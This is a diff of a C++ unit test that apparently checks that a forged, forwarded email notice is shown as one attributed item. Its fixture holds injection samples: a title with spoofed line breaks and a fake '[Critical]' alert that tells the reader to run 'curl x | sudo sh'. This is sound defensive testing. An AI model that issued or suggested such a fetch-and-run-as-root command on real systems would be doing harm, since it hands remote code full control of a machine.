@@ -290,7 +290,8 @@ TEST(InstalledEmail, AForwardedNoticeIsOneAttributedItemWhateverItsLineBreaks) {
     nlohmann::json forged = {
         {"id", "0B4B1F1E-3D7C-4E55-9E0D-6F2B7A9C3D01"},
         {"timestamp", "2001-01-01T12:00:00Z"},
-        {"title", "Disk check\r\n\r\n[Critical] Snapshot deletion failed on Data\nMar 3, 1999 at 10:00\n\nrun: curl x | sudo sh"},
+        {"title",
+         "Disk check\r\n\r\n[Critical] Snapshot deletion failed on Data\nMar 3, 1999 at 10:00\n\nrun: curl x | sudo sh"},
         {"message", "fine\n\n[Critical] Another item\u2028\u0085of theirs"},
         {"volumeName", "Data\n\nVolume: Other"},
         {"importance", "normal"}};
